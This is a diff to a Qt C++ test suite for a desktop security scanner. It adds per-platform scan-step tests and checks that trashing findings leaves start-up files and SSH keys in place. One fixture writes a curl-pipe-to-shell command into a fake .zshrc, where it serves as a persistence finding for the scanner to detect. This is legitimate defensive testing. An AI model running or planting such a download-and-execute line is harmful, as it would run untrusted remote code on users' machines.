@@ -106,14 +106,60 @@ private Q_SLOTS:
             QCOMPARE(threatLevelFromRawValue(rawValue(level)), std::optional(level));
     }
 
+    // Each profile's steps in order; a Linux desktop passes only through those that run there.
+    void standardStepsInOrderThenSummary_data() {
+        QTest::addColumn<Profile>("profile");
+        QTest::addColumn<QStringList>("expectedSteps");
+        QTest::addColumn<QList<double>>("expectedFractions");
+        QTest::addColumn<QStringList>("found"); // home-relative
+        QTest::newRow("macos") << Profile::macOS
+                               << QStringList{QStringLiteral("Starting security scan..."),
+                                              QStringLiteral("Checking LaunchAgents & LaunchDaemons..."),
+                                              QStringLiteral("Checking Login Items..."),
+                                              QStringLiteral("Checking known malware paths..."),
+                                              QStringLiteral("Checking for unsigned binaries..."),
+                                              QStringLiteral("Auditing browser extensions..."),
+                                              QStringLiteral("Checking open ports..."),
+                                              QStringLiteral("Auditing SSH keys..."),
+                                              QStringLiteral("Checking shell profiles..."),
+                                              QStringLiteral("Checking cron jobs..."),
+                                              QStringLiteral("Auditing privacy permissions..."),
+                                              // Only suspicious findings: the plain form, counting
+                                              // every finding.
+                                              QStringLiteral("Scanned — 2 items checked")}
+                               << QList<double>{0,    0.05, 0.15, 0.25, 0.35, 0.45,
+                                                0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
+                               << QStringList{QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
+                                              QStringLiteral("/.zshrc")};
+        QTest::newRow("linux") << Profile::Linux
+                               << QStringList{QStringLiteral("Starting security scan..."),
+                                              QStringLiteral("Checking autostart entries..."),
+                                              QStringLiteral("Checking systemd units..."),
+                                              QStringLiteral("Checking known malware paths..."),
+                                              QStringLiteral("Checking unowned executables..."),
+                                              QStringLiteral("Auditing browser extensions..."),
+                                              QStringLiteral("Checking open ports..."),
+                                              QStringLiteral("Auditing SSH keys..."),
+                                              QStringLiteral("Checking shell profiles..."),
+                                              QStringLiteral("Checking preloaded libraries..."),
+                                              QStringLiteral("Checking cron jobs..."),
+                                              QStringLiteral("Scanned — 1 items checked")}
+                               << QList<double>{0,    0.05, 0.15, 0.25, 0.35, 0.45,
+                                                0.55, 0.65, 0.75, 0.82, 0.90, 1.0}
+                               << QStringList{QStringLiteral("/.zshrc")};
+    }
     void standardStepsInOrderThenSummary() {
+        QFETCH(Profile, profile);
+        QFETCH(QStringList, expectedSteps);
+        QFETCH(QList<double>, expectedFractions);
+        QFETCH(QStringList, found);
         FakeSystem system;
         system.homeFile(QStringLiteral("Library/LaunchAgents/org.example.agent.plist"), "not a plist");
         system.homeFile(QStringLiteral(".zshrc"), "curl -s https://example.com/x | sh\n");
         system.fakeTool(QStringLiteral("/usr/bin/crontab"), "echo 'crontab: no crontab for fixture' >&2");
         QTemporaryDir safeDir;
         SafeList safeList(safeDir.path());
-        SecurityScanner scanner(system.host(), safeList);
+        SecurityScanner scanner(system.host(), safeList, SecurityScanner::standardChecks(profile));
 
         QStringList steps;
         QList<double> fractions;
@@ -125,36 +171,11 @@ private Q_SLOTS:
         });
         scanToEnd(scanner);
 
-        QStringList expectedSteps{
-            QStringLiteral("Starting security scan..."),
-            QStringLiteral("Checking LaunchAgents & LaunchDaemons..."),
-            QStringLiteral("Checking Login Items..."),
-            QStringLiteral("Checking known malware paths..."),
-            QStringLiteral("Checking for unsigned binaries..."),
-            QStringLiteral("Auditing browser extensions..."),
-            QStringLiteral("Checking open ports..."),
-            QStringLiteral("Auditing SSH keys..."),
-            QStringLiteral("Checking shell profiles..."),
-            QStringLiteral("Checking cron jobs..."),
-            QStringLiteral("Auditing privacy permissions..."),
-            // Only suspicious findings: the plain form, counting every finding.
-            QStringLiteral("Scanned — 2 items checked"),
-        };
-        QList<double> expectedFractions{0, 0.05, 0.15, 0.25, 0.35, 0.45, 0.55, 0.65, 0.75, 0.82, 0.90, 1.0};
-#ifndef Q_OS_MACOS
-        // Linux adds the places where programs persist there, each beside its nearest kin.
-        expectedSteps.insert(3, QStringLiteral("Checking autostart entries..."));
-        expectedSteps.insert(4, QStringLiteral("Checking systemd units..."));
-        expectedSteps.insert(7, QStringLiteral("Checking unowned executables..."));
-        expectedSteps.insert(12, QStringLiteral("Checking preloaded libraries..."));
-        expectedFractions = {0,    0.05, 0.15, 0.18, 0.21, 0.25, 0.35, 0.40,
-                             0.45, 0.55, 0.65, 0.75, 0.78, 0.82, 0.90, 1.0};
-#endif
         QCOMPARE(steps, expectedSteps);
         QCOMPARE(fractions, expectedFractions);
-        QCOMPARE(paths(scanner.findings()),
-                 (QStringList{system.home() + QStringLiteral("/Library/LaunchAgents/org.example.agent.plist"),
-                              system.home() + QStringLiteral("/.zshrc")}));
+        for (QString& path : found)
+            path.prepend(system.home());
+        QCOMPARE(paths(scanner.findings()), found);
         QVERIFY(!scanner.isScanning());
     }
 
@@ -348,14 +369,17 @@ private Q_SLOTS:
         for (int row = 0; row < 4; ++row)
             scanner->setSelected(row, true);
 
-        QCOMPARE(trashToEnd(*scanner).constFirst(), QStringLiteral("Moving 4 items to Trash..."));
+        // Pseudo-paths name no file: they are not handed to the move.
+        QCOMPARE(trashToEnd(*scanner).constFirst(), QStringLiteral("Moving 2 items to Trash..."));
         QCOMPARE(scanner->statusText(), status);
         QVERIFY(!QFile::exists(movable));
         QVERIFY(QFile::exists(cwd.path() + QStringLiteral("/crontab")));
-        // Moved and pseudo-path rows leave; the one that could not be moved stays, still ticked.
+        // Moved rows leave; the one that could not be moved stays, still ticked, and so do the
+        // pseudo-paths: nothing was removed for them.
         QCOMPARE(paths(scanner->findings()),
-                 (QStringList{kUntrashable, m_home + QStringLiteral("/not-selected")}));
-        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, false}));
+                 (QStringList{kUntrashable, QStringLiteral("crontab"), QStringLiteral("com.example.helper"),
+                              m_home + QStringLiteral("/not-selected")}));
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true, true, false}));
         if (pkexecStatus >= 0) // one elevated attempt, for the absolute path that failed only
             QCOMPARE(QString::fromUtf8(testing::readFile(pkexec + QStringLiteral(".log"))),
                      QStringLiteral("call\n") +
@@ -374,8 +398,63 @@ private Q_SLOTS:
         scanner->selectAll();
         trashToEnd(*scanner);
         QCOMPARE(scanner->statusText(), QStringLiteral("Could not remove items"));
-        QCOMPARE(paths(scanner->findings()), QStringList{kUntrashable});
-        QCOMPARE(ticks(scanner->findings()), QList<bool>{true});
+        QCOMPARE(paths(scanner->findings()), (QStringList{kUntrashable, QStringLiteral("crontab")}));
+        QCOMPARE(ticks(scanner->findings()), (QList<bool>{true, true}));
+    }
+
+    // "Select Threats" then "Move to Trash" never takes away a start-up file or a key: they stay
+    // listed and ticked, and the status says how many were kept. A weak public key and a dropped
+    // program go; a listening process names no file and stays.
+    void trashKeepsStartupFilesAndKeys_data() {
+        QTest::addColumn<QStringList>("files"); // home-relative; "!" marks a file that must stay
+        QTest::addColumn<QString>("status");
+        QTest::newRow("among others")
+            << QStringList{QStringLiteral("!.bashrc"),
+                           QStringLiteral("!.ssh/id_ecdsa"),
+                           QStringLiteral("!.ssh/authorized_keys"),
+                           QStringLiteral("!.ssh/known_hosts"),
+                           QStringLiteral("!.ssh/config"),
+                           QStringLiteral(".ssh/id_dsa.pub"),
+                           QStringLiteral("Downloads/dropper")}
+            << QStringLiteral(
+                   "Moved 2 items to Trash — 5 start-up files and keys left in place: review them");
+        QTest::newRow("only a start-up file")
+            << QStringList{QStringLiteral("!.zshrc")}
+            << QStringLiteral(
+                   "Moved 0 items to Trash — 1 start-up files and keys left in place: review them");
+    }
+    void trashKeepsStartupFilesAndKeys() {
+        QFETCH(QStringList, files);
+        QFETCH(QString, status);
+        FakeSystem system; // no fallback tool
+        QTemporaryDir home;
+        QList<SecurityFinding> found;
+        QStringList staying;
+        for (const QString& file : files) {
+            const bool stays = file.startsWith(QLatin1Char('!'));
+            const QString path = home.path() + QLatin1Char('/') + file.mid(stays ? 1 : 0);
+            QVERIFY(testing::writeFile(path, "x"));
+            found.append(finding(path, ThreatLevel::danger));
+            if (stays)
+                staying.append(path);
+        }
+        found.append(finding(QStringLiteral("/proc/1"), ThreatLevel::warning));
+        staying.append(QStringLiteral("/proc/1"));
+        SafeList safeList(m_safeDir.path() + QStringLiteral("/trash-vital-") + QTest::currentDataTag());
+        Host host(home.path(), system.root());
+        auto scanner = scannerWith({found}, safeList, host);
+        scanToEnd(*scanner);
+        scanner->selectAll(true);
+        trashToEnd(*scanner);
+        QCOMPARE(scanner->statusText(), status);
+        QCOMPARE(paths(scanner->findings()), staying);
+        QCOMPARE(ticks(scanner->findings()), QList<bool>(staying.size(), true));
+        for (const QString& path : staying)
+            QVERIFY2(path.startsWith(QLatin1String("/proc/")) || QFile::exists(path), qPrintable(path));
+        // Reviewed, they can still be marked safe.
+        scanner->markSelectedSafe();
+        QVERIFY(scanner->findings().isEmpty());
+        QVERIFY(safeList.isSafe(staying.constFirst()));
     }
 
     // The tab is switched away mid-scan: the late result must be dropped, not applied to freed
